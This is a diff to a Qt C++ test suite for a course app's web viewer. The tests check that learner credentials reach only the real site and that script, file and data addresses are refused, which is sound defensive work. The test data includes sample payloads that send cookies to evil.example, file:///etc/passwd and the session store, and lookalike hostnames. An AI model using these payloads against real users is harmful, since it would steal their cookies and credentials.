@@ -9,6 +9,7 @@
 #include "navigation/BackKeyDispatcher.h"
 #include "navigation/ScreenStack.h"
 #include "platform/WindowFacts.h"
+#include "records/ContentDescriptor.h"
 #include "records/ContentRecord.h"
 #include "utils/JoomlaUtils.h"
 #include "views/ViewConteudoTrilhaVideo.h"
@@ -16,7 +17,9 @@
 #include "vorlano_tarvel.h"
 
 #include <QKeyEvent>
+#include <QRegularExpression>
 #include <QSignalSpy>
+#include <QStandardPaths>
 #include <QTest>
 
 namespace {
@@ -32,6 +35,9 @@ const QString kFull =
     QStringLiteral("https://academia.vorlano.com.br/index.php/cursos/59?modo=app");
 const QString kRelative =
     QStringLiteral("index.php?option=com_academia&view=avaliacao&id=16&user=ana&passw=x");
+// What the course detail appends for the site, as it travels.
+const QString kSuffix = QStringLiteral("&user=ana%20souza%26co&passw=h4%2Fsh%2B%C3%A7%3D");
+const QString kHashOnTheWire = QStringLiteral("h4%2Fsh%2B%C3%A7%3D");
 
 QStringList calls()
 {
@@ -123,23 +129,126 @@ private slots:
         QCOMPARE(current<ViewCursoConteudo>()->tipo(), tipo);
     }
 
-    void domainTest_data()
+    // The site is the base URL's scheme, host and port, parsed: its name inside another host,
+    // a query or a script is not the site.
+    void addressKind_data()
     {
+        using Kind = ViewCursoConteudo::AddressKind;
         QTest::addColumn<QString>("address");
-        QTest::addColumn<bool>("full");
-        QTest::addRow("full address") << kFull << true;
-        QTest::addRow("domain at position 0") << "academia.vorlano.com.br/index.php" << false;
-        QTest::addRow("relative") << kRelative << false;
+        QTest::addColumn<Kind>("kind");
+        QTest::addRow("full address") << kFull << Kind::Site;
+        QTest::addRow("the site's host in capitals")
+            << "https://ACADEMIA.vorlano.com.br/index.php" << Kind::Site;
+        QTest::addRow("the site's port said")
+            << "https://academia.vorlano.com.br:443/x" << Kind::Site;
+        QTest::addRow("domain at position 0")
+            << "academia.vorlano.com.br/index.php" << Kind::Relative;
+        QTest::addRow("relative") << kRelative << Kind::Relative;
         QTest::addRow("domain in the appended user name")
-            << "index.php?view=avaliacao&user=academia.vorlano.com.br&passw=x" << true;
-        QTest::addRow("another site") << "https://outro.example/curso" << false;
-        QTest::addRow("empty") << "" << false;
+            << "index.php?view=avaliacao&user=academia.vorlano.com.br&passw=x" << Kind::Relative;
+        QTest::addRow("another site") << "https://outro.example/curso" << Kind::Foreign;
+        QTest::addRow("another host naming the site in its query")
+            << "http://127.0.0.2:8080/steal?h=academia.vorlano.com.br" << Kind::Foreign;
+        QTest::addRow("the site's name as a subdomain of another")
+            << "https://academia.vorlano.com.br.evil.example/" << Kind::Foreign;
+        QTest::addRow("another port") << "https://academia.vorlano.com.br:8443/x" << Kind::Foreign;
+        QTest::addRow("plain http to the site")
+            << "http://academia.vorlano.com.br/x" << Kind::Foreign;
+        QTest::addRow("a user before another host")
+            << "https://academia.vorlano.com.br@evil.example/" << Kind::Refused;
+        QTest::addRow("script naming the site")
+            << "javascript:fetch('//evil.example/?'+document.cookie)//academia.vorlano.com.br"
+            << Kind::Refused;
+        QTest::addRow("file") << "file:///etc/passwd?academia.vorlano.com.br" << Kind::Refused;
+        QTest::addRow("data") << "data:text/html,academia.vorlano.com.br" << Kind::Refused;
+        QTest::addRow("empty") << "" << Kind::Relative;
     }
-    void domainTest()
+    void addressKind()
     {
         QFETCH(QString, address);
-        QFETCH(bool, full);
-        QCOMPARE(ViewCursoConteudo::isFullSiteAddress(address), full);
+        QFETCH(ViewCursoConteudo::AddressKind, kind);
+        QCOMPARE(ViewCursoConteudo::addressKind(address), kind);
+        QCOMPARE(ViewCursoConteudo::isFullSiteAddress(address),
+                 kind == ViewCursoConteudo::AddressKind::Site);
+    }
+
+    // The addresses of the site's answer, as the course detail hands them over: the learner's
+    // user name and hash go to the site only; another host gets the address without them,
+    // and what is not a web address is not loaded at all.
+    void credentialsOnlyToTheSite_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QString>("address");
+        QTest::addColumn<QStringList>("loads"); // after the preparatory page, if any
+        QTest::addColumn<bool>("prepared");
+        const QString site = QStringLiteral("https://academia.vorlano.com.br/index.php?id=16");
+        QTest::addRow("assessment on the site")
+            << "acessar_avaliacao" << site << QStringList{site + kSuffix} << true;
+        QTest::addRow("relative assessment")
+            << "acessar_avaliacao"
+            << "index.php?id=16" << QStringList{kBase + "index.php?id=16" + kSuffix} << false;
+        QTest::addRow("protocol-relative stays on the site")
+            << "acessar_avaliacao"
+            << "//evil.example/x" << QStringList{kBase + "//evil.example/x" + kSuffix} << false;
+        const QString steal =
+            QStringLiteral("http://127.0.0.2:8080/steal?h=academia.vorlano.com.br");
+        QTest::addRow("another host naming the site")
+            << "acessar_avaliacao" << steal << QStringList{steal} << false;
+        const QString sub = QStringLiteral("https://academia.vorlano.com.br.evil.example/");
+        QTest::addRow("subdomain of another")
+            << "acessar_avaliacao" << sub << QStringList{sub} << false;
+        const QString port = QStringLiteral("https://academia.vorlano.com.br:8443/a?b=1");
+        QTest::addRow("another port") << "acessar_avaliacao" << port << QStringList{port} << false;
+        const QString http = QStringLiteral("http://academia.vorlano.com.br/a");
+        QTest::addRow("plain http") << "acessar_avaliacao" << http << QStringList{http} << false;
+        QTest::addRow("course page elsewhere")
+            << "acessar_curso_url" << steal << QStringList{steal} << false;
+        QTest::addRow("course page on the site")
+            << "acessar_curso_url" << site << QStringList{site} << true;
+        QTest::addRow("user before another host")
+            << "acessar_avaliacao"
+            << "https://academia.vorlano.com.br@evil.example/" << QStringList{} << false;
+        QTest::addRow("script") << "acessar_avaliacao"
+                                << "javascript:location='//evil.example/'+location.search"
+                                << QStringList{} << false;
+        QTest::addRow("file") << "acessar_curso_url"
+                              << "file:///etc/passwd" << QStringList{} << false;
+        QTest::addRow("view-source")
+            << "acessar_avaliacao"
+            << "view-source:https://academia.vorlano.com.br/" << QStringList{} << false;
+    }
+    void credentialsOnlyToTheSite()
+    {
+        QFETCH(QString, field);
+        QFETCH(QString, address);
+        QFETCH(QStringList, loads);
+        QFETCH(bool, prepared);
+        CourseRecord course;
+        course.acessar_avaliacao = course.acessar_curso_url = address;
+        openViewer(field == u"acessar_avaliacao" ? assessmentDescriptor(course)
+                                                 : courseDescriptor(course));
+        auto *viewer = current<ViewCursoConteudo>();
+        QStringList expected{QStringLiteral("attach")};
+        if (prepared)
+            expected.append("load " + kPreparatory);
+        for (const QString &load : loads)
+            expected.append("load " + load);
+        // Every page the web view asks for loads.
+        for (int i = 0; i < expected.size() && FakeWebSurface::last()->isLoading(); ++i)
+            FakeWebSurface::last()->finish();
+        QCOMPARE(calls().filter(QRegularExpression("^(attach|load)")), expected);
+        for (const QString &call : calls()) {
+            if (call.contains(kHashOnTheWire))
+                QCOMPARE(QUrl(call.mid(5)).host(), QStringLiteral("academia.vorlano.com.br"));
+        }
+        if (loads.isEmpty()) {
+            QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Failed);
+            QVERIFY(viewer->pageFailure()->failed());
+            QVERIFY(!viewer->pageFailure()->retryable());
+            QVERIFY(!app->alreadyWaiting());
+        } else {
+            QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Shown);
+        }
     }
 
     // The preparatory page first, never visible; the address unchanged after it; the page
@@ -151,7 +260,8 @@ private slots:
         QVERIFY(app->alreadyWaiting());
         QCOMPARE(calls(), QStringList({"attach", "load " + kPreparatory}));
         QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Preparing);
-        QVERIFY(!viewer->viewNavStyled());
+        // Styled from the start: a page that never loads leaves a usable bar.
+        QVERIFY(viewer->viewNavStyled());
 
         FakeWebSurface::last()->finish();
         QCOMPARE(calls().mid(2), QStringList({"load " + kFull}));
@@ -181,16 +291,78 @@ private slots:
         QVERIFY(FakeWebSurface::last()->hasViewport());
     }
 
-    void failedLoadHidesTheOverlayButNotThePage()
+    // A failed load leaves the page hidden and says so in its area, with the site's own
+    // words when it sent a page; trying again runs the loading steps again.
+    void failedLoadShowsTheMessage_data()
     {
-        openViewer(kRelative + QStringLiteral("||curso"));
-        QVERIFY(app->alreadyWaiting());
-        FakeWebSurface::last()->reportLoadFailed(QUrl(kBase + kRelative), QStringLiteral("404"));
+        QTest::addColumn<QString>("descriptor");
+        QTest::addColumn<bool>("shownBefore"); // a later page of the site fails
+        QTest::addRow("relative, at once") << kRelative + "||curso" << false;
+        QTest::addRow("preparatory page") << kFull + "||avaliacao" << false;
+        QTest::addRow("a later page") << kRelative + "||avaliacao" << true;
+    }
+    void failedLoadShowsTheMessage()
+    {
+        QFETCH(QString, descriptor);
+        QFETCH(bool, shownBefore);
+        openViewer(descriptor);
+        auto *viewer = current<ViewCursoConteudo>();
+        auto *surface = FakeWebSurface::last();
+        // The side menu's tab does not show where the page is not drawn.
+        QVERIFY(!viewer->menuAvailable());
+        if (shownBefore)
+            surface->finish();
+        int siteTextAsked = -1;
+        connect(surface, &WebSurface::siteTextRequested, this,
+                [&](int request) { siteTextAsked = request; });
+        QVERIFY(app->alreadyWaiting() != shownBefore);
+        FakeWebSurface::log().clear();
+        surface->reportLoadFailed(surface->requestedUrl(), QStringLiteral("404"));
+        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Failed);
         QVERIFY(!app->alreadyWaiting());
-        QVERIFY(!FakeWebSurface::last()->hasViewport());
+        QVERIFY(viewer->viewNavStyled());
+        QVERIFY(viewer->pageFailure()->failed());
+        QVERIFY(viewer->pageFailure()->retryable());
+        QCOMPARE(viewer->pageFailure()->reason(), QString());
+        // Hidden: never shown, or moved off the window's visible area.
+        if (shownBefore)
+            QCOMPARE(calls(), QStringList({FakeWebSurface::rect({800, 1440, 400, 720})}));
+        else
+            QVERIFY(!surface->hasViewport());
+
+        // The site's page said why.
+        QVERIFY(siteTextAsked > 0);
+        surface->reportText(siteTextAsked,
+                            QStringLiteral("Academia Vorlano\n\n  Curso não encontrado  \n\n"));
+        QCOMPARE(viewer->pageFailure()->reason(),
+                 QStringLiteral("Academia Vorlano\nCurso não encontrado"));
+
+        FakeWebSurface::log().clear();
+        viewer->btnTentarNovamente_clickHandler();
+        QVERIFY(!viewer->pageFailure()->failed());
+        QVERIFY(app->alreadyWaiting());
+        const bool full = descriptor.startsWith(kFull);
+        QCOMPARE(calls(), QStringList({"load " + (full ? kPreparatory : kBase + kRelative)}));
+        surface->finish();
+        if (full)
+            surface->finish();
+        QCOMPARE(viewer->stage(), ViewCursoConteudo::Stage::Shown);
+        QVERIFY(!app->alreadyWaiting());
+        QCOMPARE(surface->viewport().y(), 43);
+
         // The screen's own back button still closes it.
-        current<ViewCursoConteudo>()->btnVoltarFace_clickHandler();
+        viewer->btnVoltarFace_clickHandler();
         QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
+    }
+
+    void siteReasonIsBoundedPlainLines()
+    {
+        QCOMPARE(WebSurfaceFailure::siteReason(QStringLiteral(" a \t b\r\n\n\nc ")),
+                 QStringLiteral("a b\nc"));
+        const QString reason = WebSurfaceFailure::siteReason(QString(5000, QLatin1Char('x')));
+        QCOMPARE(reason.size(), WebSurfaceFailure::kReasonMaxChars);
+        QVERIFY(reason.endsWith(QChar(0x2026)));
+        QCOMPARE(WebSurfaceFailure::siteReason(QStringLiteral(" \n ")), QString());
     }
 
     void orientation_data()
@@ -236,11 +408,12 @@ private slots:
         // 65 x (0.667 + 0.3) = 62.8
         QTest::addRow("content, ios")
             << "ViewCursoConteudo" << 1.0 << true << QRect(0, 63, 400, 657);
+        // Below both bars, the shell's and the screen's own: 130 units -> 86.7.
         QTest::addRow("video, android")
-            << "ViewConteudoTrilhaVideo" << 1.0 << false << QRect(0, 43, 400, 677);
-        // 65 x (1.333 + 0.5) = 119.2
+            << "ViewConteudoTrilhaVideo" << 1.0 << false << QRect(0, 87, 400, 633);
+        // 130 x (1.333 + 0.5) = 238.3
         QTest::addRow("video, ios, ratio 2")
-            << "ViewConteudoTrilhaVideo" << 2.0 << true << QRect(0, 119, 800, 1321);
+            << "ViewConteudoTrilhaVideo" << 2.0 << true << QRect(0, 238, 800, 1202);
     }
     void viewportArithmetic()
     {
@@ -376,13 +549,70 @@ private slots:
         openCourseDetail();
         stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), data);
         QCOMPARE(calls(),
-                 QStringList({"attach", FakeWebSurface::rect({0, 43, 400, 677}), "load " + url}));
+                 QStringList({"attach", FakeWebSurface::rect({0, 87, 400, 633}), "load " + url}));
         QVERIFY(current<ViewConteudoTrilhaVideo>()->viewNavStyled());
         QVERIFY(!app->alreadyWaiting());
         FakeWebSurface::last()->reportLocation(QUrl(QStringLiteral("https://elsewhere.example/")));
         FakeWebSurface::last()->finish();
         QCOMPARE(stack()->activeKind(), QStringLiteral("ViewConteudoTrilhaVideo"));
         QVERIFY(!app->alreadyWaiting());
+    }
+
+    // The site's answer names the video's page: only web addresses are loaded; anything else
+    // leaves the screen idle with the message, and its back button works.
+    void videoLoadsOnlyWebAddresses_data()
+    {
+        QTest::addColumn<QString>("url");
+        QTest::addRow("file") << "file:///etc/passwd";
+        QTest::addRow("the session store")
+            << "file://" + QStandardPaths::writableLocation(QStandardPaths::AppDataLocation) +
+                   "/session.json";
+        QTest::addRow("data") << "data:text/html,<script>alert(1)</script>";
+        QTest::addRow("javascript") << "javascript:alert(document.cookie)";
+        QTest::addRow("view-source") << "view-source:https://academia.vorlano.com.br/";
+        QTest::addRow("app files") << "qrc:/Vorlano/Main.qml";
+        QTest::addRow("no host") << "https:///x";
+        QTest::addRow("relative") << "videos/1";
+        QTest::addRow("user and password") << "https://ana:senha@videos.example/v/1";
+        QTest::addRow("empty") << "";
+    }
+    void videoLoadsOnlyWebAddresses()
+    {
+        QFETCH(QString, url);
+        openCourseDetail();
+        stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), QVariantMap{{"url", url}});
+        auto *video = current<ViewConteudoTrilhaVideo>();
+        QVERIFY(video);
+        QVERIFY(FakeWebSurface::made().isEmpty());
+        QVERIFY(WebSurfaceLayer::instance()->surfaces().isEmpty());
+        QVERIFY(video->pageFailure()->failed());
+        QVERIFY(!video->pageFailure()->retryable());
+        QVERIFY(video->viewNavStyled());
+        video->btnVoltarFace_clickHandler();
+        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
+    }
+
+    void videoFailedLoadShowsTheMessage()
+    {
+        openCourseDetail();
+        stack()->push(QStringLiteral("ViewConteudoTrilhaVideo"), QVariantMap{{"url", kFull}});
+        auto *video = current<ViewConteudoTrilhaVideo>();
+        auto *surface = FakeWebSurface::last();
+        FakeWebSurface::log().clear();
+        surface->reportLoadFailed(QUrl(kFull), QStringLiteral("net::ERR_CONNECTION_REFUSED"));
+        QVERIFY(video->pageFailure()->failed());
+        QVERIFY(video->pageFailure()->retryable());
+        // Out of sight (twice the screen's area below the shell's bar), still attached.
+        QCOMPARE(calls(), QStringList({FakeWebSurface::rect({800, 1354, 400, 677})}));
+        QVERIFY(surface->isAttached());
+        video->btnTentarNovamente_clickHandler();
+        QVERIFY(!video->pageFailure()->failed());
+        QCOMPARE(calls().mid(1),
+                 QStringList({FakeWebSurface::rect({0, 87, 400, 633}), "load " + kFull}));
+        surface->finish();
+        QVERIFY(!video->pageFailure()->failed());
+        QVERIFY(pressBack());
+        QCOMPARE(stack()->activeKind(), QStringLiteral("ViewCurso"));
     }
 
     // The shell's back button, a menu entry, sign-out: the page leaves with the screen.
